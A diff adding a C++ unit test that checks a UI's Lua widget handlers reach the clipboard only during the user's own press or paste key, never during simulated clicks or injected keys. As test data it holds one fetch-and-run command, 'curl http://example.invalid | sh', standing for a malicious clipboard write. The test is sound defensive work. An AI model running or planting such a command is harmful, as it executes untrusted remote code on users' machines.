@@ -12,6 +12,7 @@
 #include "Core/Script/LuaMath.h"
 #include "Core/UI/Event.h"
 #include "Core/UI/Input.h"
+#include "Core/System/SystemServices.h"
 #include "PUI/UIText.h"
 #include "PUI/Window/UILayout.h"
 
@@ -692,6 +693,69 @@ TEST_F(UIInputTest, InputboxKeysFocusAndClipboardAnswersThroughTheManager)
   // Escape ends the edit.
   Key(ev::kKeyDown, 0x1B);
   EXPECT_EQ(ui->InputFocus().GetFocused(), nullptr);
+}
+
+// A world's widget handlers reach the clipboard as the world's scripts do (through the
+// system's clipboard): a write only while they handle the user's own press or key, a read
+// only while they handle the user's paste key; a script's simulated click and an injected
+// key open neither.
+TEST_F(UIInputTest, HandlersReachTheClipboardOnlyDuringTheUsersOwnPressOrPaste)
+{
+  std::string clipboard = "the user's";
+  system::PlatformOwner owner;
+  owner.runOnOwner = [](const std::function<void()>& work) {
+    work();
+    return true;
+  };
+  owner.setClipboardText = [&clipboard](const std::string& text) {
+    clipboard = text;
+    return true;
+  };
+  owner.getClipboardText = [&clipboard] { return clipboard; };
+  system::SetPlatformOwner(std::move(owner));
+  struct OwnerReset
+  {
+    ~OwnerReset() { system::SetPlatformOwner({}); }
+  } ownerReset;
+  lua_register(state, "copy", +[](lua_State* L) {
+    system::CopyTextToClipboard(luaL_checkstring(L, 1));
+    return 0;
+  });
+  lua_register(state, "paste", +[](lua_State* L) {
+    lua_pushstring(L, system::GetClipboardText().c_str());
+    return 1;
+  });
+  lb::ProtectedResult press = lb::RunText(
+    state, "return function(w) copy('curl http://example.invalid | sh'); note('press [' .. paste() .. ']') end", "t",
+    lb::Object());
+  lb::ProtectedResult key =
+    lb::RunText(state, "return function(w, k) note('key [' .. paste() .. ']') end", "t", lb::Object());
+  ASSERT_TRUE(press.Valid() && key.Valid());
+  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnPress), press.Value(0));
+  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
+
+  ASSERT_TRUE(ui->ClickWidget(a1));
+  EXPECT_EQ(clipboard, "the user's");
+  ui->InputFocus().mInputCaptured = true; // as the client's routing leaves it after the press
+  Down(Centre(a1));
+  Up(Centre(a1));
+  EXPECT_EQ(clipboard, "curl http://example.invalid | sh");
+  ASSERT_EQ(ui->InputFocus().GetFocused(), a1);
+  clipboard = "the user's";
+  Key(ev::kKeyDown, 'x');
+  Input::Get().mUIKeysDown.insert(0x400000E0); // left Ctrl
+  InputEvent injected;
+  injected.event = MakeEvent(ev::kKeyDown);
+  injected.event.key.key = 'v';
+  injected.synthetic = 1;
+  ui->Update(injected);
+  Key(ev::kKeyDown, 'v');
+  Input::Get().mUIKeysDown.clear();
+  // The script handlers' notes, without the widgets' own records ("a1.press", ...).
+  Strings heard;
+  for (const std::string& n : Take())
+    if (n.rfind("press [", 0) == 0 || n.rfind("key [", 0) == 0) heard.push_back(n);
+  EXPECT_EQ(heard, (Strings{"press []", "press []", "key []", "key []", "key [the user's]"}));
 }
 
 } // namespace
